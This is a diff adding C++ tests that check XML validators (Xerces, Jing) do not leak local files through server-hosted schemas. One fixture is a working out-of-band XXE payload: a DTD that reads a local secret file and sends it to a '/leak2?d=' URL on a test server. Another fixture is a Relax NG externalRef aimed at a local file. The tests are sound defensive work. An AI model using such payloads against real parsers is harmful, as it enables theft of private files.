@@ -24,6 +24,7 @@
 #include "Platform/Jvm/JavaVM_y.h"
 #include "Support/DocumentFolder.h"
 #include "Support/LoopbackListener.h"
+#include "Support/PathHTTPServer.h"
 #include "Support/TempFolder.h"
 #include "System/Utf_y.h"
 #include "System/XYZ30_y.h"
@@ -175,6 +176,85 @@ TEST_F(JavaProcessorsTest, XercesReadsNoServerSchemaForALocalSchema) {
   EXPECT_LT(C, 0) << "the server was asked for the DTD's entity";
   if (C >= 0) close(C);
   close(Listener);
+}
+
+// Schemas a document names on a server: each list (XML Schema, Relax NG)
+// is checked under the grammars' network rule before anything of it is
+// opened, for a validation and for a pool, so a local document asks the
+// server nothing. A schema that may be read (the document's own server,
+// or network fetches allowed) is read, but what it pulls in (its DOCTYPE's
+// DTD and that DTD's entities) keeps to its origin: no local file is read,
+// and so none reaches the server.
+TEST_F(JavaProcessorsTest, SchemasNamedOnAServerAreCheckedFirstAndWhatTheyReadKeepsToTheirOrigin) {
+  TyPathHTTPServer Server;
+  const String Secret = Put("secret/secret.txt", "S3cret");
+  Server.Put("/a.xsd",
+             "<!DOCTYPE xs:schema SYSTEM 'b.dtd'><xs:schema xmlns:xs='http://www.w3.org/2001/XMLSchema'>"
+             "<xs:element name='r'/></xs:schema>");
+  Server.Put("/b.dtd", "<!ENTITY % file SYSTEM '" + JavaProcessorsU8(Secret) +
+                           "'><!ENTITY % e \"<!ENTITY &#x25; x SYSTEM '" + Server.URL("/leak2?d=") +
+                           "%file;'>\">%e;%x;");
+  Server.Put("/a.rng", "<element name='r' xmlns='http://relaxng.org/ns/structure/1.0'><empty/></element>");
+  auto Xerces = New<CyXerces2XMLProcessor>();
+  auto XSD = New<CyXMLSchemas>();
+  XSD->setSchemaURLByNamespaceURI(u"", JavaProcessorsU(Server.URL("/a.xsd")));
+  auto RNG = New<CyRelaxNGSchemas>();
+  RNG->setSchemaURLByNamespaceURI(u"", JavaProcessorsU(Server.URL("/a.rng")));
+  auto Jing = New<CyJingRelaxNG2018XMLProcessor>();
+
+  Ref<IyXMLErrs> E;
+  EXPECT_FALSE(Xerces->ValidateXMLDocumentAgainstXMLSchemas(Input("l.xml", "<r/>"), XSD, u"", E));
+  EXPECT_NE(Reasons(E).find("is not read"), std::string::npos) << Reasons(E);
+  EXPECT_FALSE(Xerces->OpenXMLSchemaPool(Input("l.xml", "<r/>"), XSD, E));
+  EXPECT_NE(Reasons(E).find("is not read"), std::string::npos) << Reasons(E);
+  EXPECT_FALSE(Jing->OpenRelaxNGSchemaPool(Input("l.xml", "<r/>"), RNG, E));
+  EXPECT_NE(Reasons(E).find("is not read"), std::string::npos) << Reasons(E);
+  EXPECT_EQ(Server.Requests(), std::vector<std::string>{}) << "a refused schema was fetched";
+
+  // The server's own document reads the schema and its DTD; with network
+  // fetches allowed a local document does too. Neither reads the secret.
+  Xerces->ValidateXMLDocumentAgainstXMLSchemas(Remote(JavaProcessorsU(Server.URL("/d.xml")), "<r/>"), XSD, u"", E);
+  EXPECT_TRUE(Server.Heard("/a.xsd"));
+  EXPECT_TRUE(Server.Heard("/b.dtd"));
+  SetNetworkGrammarFetches(true);
+  Xerces->ValidateXMLDocumentAgainstXMLSchemas(Input("l.xml", "<r/>"), XSD, u"", E);
+  SetNetworkGrammarFetches(false);
+  EXPECT_TRUE(E) << "the secret was read";
+  for (const std::string& R : Server.Requests()) {
+    EXPECT_EQ(R.find("S3cret"), std::string::npos) << R;
+    EXPECT_EQ(R.find("/leak2"), std::string::npos) << R;
+  }
+}
+
+// A Relax NG schema's include and externalRef follow the grammars' network
+// rule too: a local schema asks no server; one the document's own server
+// serves reads nothing of this computer, so no secret reaches the server.
+TEST_F(JavaProcessorsTest, RelaxNGModulesFollowTheGrammarRuleAndAServersSchemaReadsNoLocalFile) {
+  TyPathHTTPServer Server;
+  const String Secret = Put("secret/secret.rng",
+                            "<element name='S3cret' xmlns='http://relaxng.org/ns/structure/1.0'>"
+                            "<empty/></element>");
+  Put("g/inc.rng", "<grammar xmlns='http://relaxng.org/ns/structure/1.0'><include href='" + Server.URL("/i.rng") +
+                       "'/><start><element name='r'><externalRef href='" + Server.URL("/e.rng") +
+                       "'/></element></start></grammar>");
+  Server.Put("/i.rng", "<grammar xmlns='http://relaxng.org/ns/structure/1.0'/>");
+  Server.Put("/e.rng", "<element name='e' xmlns='http://relaxng.org/ns/structure/1.0'><empty/></element>");
+  Server.Put("/s.rng", "<element name='r' xmlns='http://relaxng.org/ns/structure/1.0'><externalRef href='" +
+                           JavaProcessorsU8(Secret) + "'/></element>");
+  auto Jing = New<CyJingRelaxNG2018XMLProcessor>();
+  auto Local = New<CyRelaxNGSchemas>();
+  Local->setSchemaURLByNamespaceURI(u"", URL("g/inc.rng"));
+  Ref<IyXMLErrs> E;
+  EXPECT_FALSE(Jing->ValidateXMLDocumentAgainstRelaxNGSchemas_MUST_BE_ONE_(Input("g/d.xml", "<r><e/></r>"), Local, E));
+  EXPECT_NE(Reasons(E).find("is not read"), std::string::npos) << Reasons(E);
+  EXPECT_EQ(Server.Requests(), std::vector<std::string>{}) << "a module was fetched from the server";
+
+  auto Served = New<CyRelaxNGSchemas>();
+  Served->setSchemaURLByNamespaceURI(u"", JavaProcessorsU(Server.URL("/s.rng")));
+  EXPECT_FALSE(Jing->ValidateXMLDocumentAgainstRelaxNGSchemas_MUST_BE_ONE_(
+      Remote(JavaProcessorsU(Server.URL("/d.xml")), "<r><S3cret/></r>"), Served, E));
+  EXPECT_TRUE(Server.Heard("/s.rng"));
+  EXPECT_EQ(Reasons(E).find("S3cret"), std::string::npos) << "the local schema was read: " << Reasons(E);
 }
 
 TEST_F(XMLSchemaTest, PoolsServeOtherThreadsAndOutliveTheirLists) {
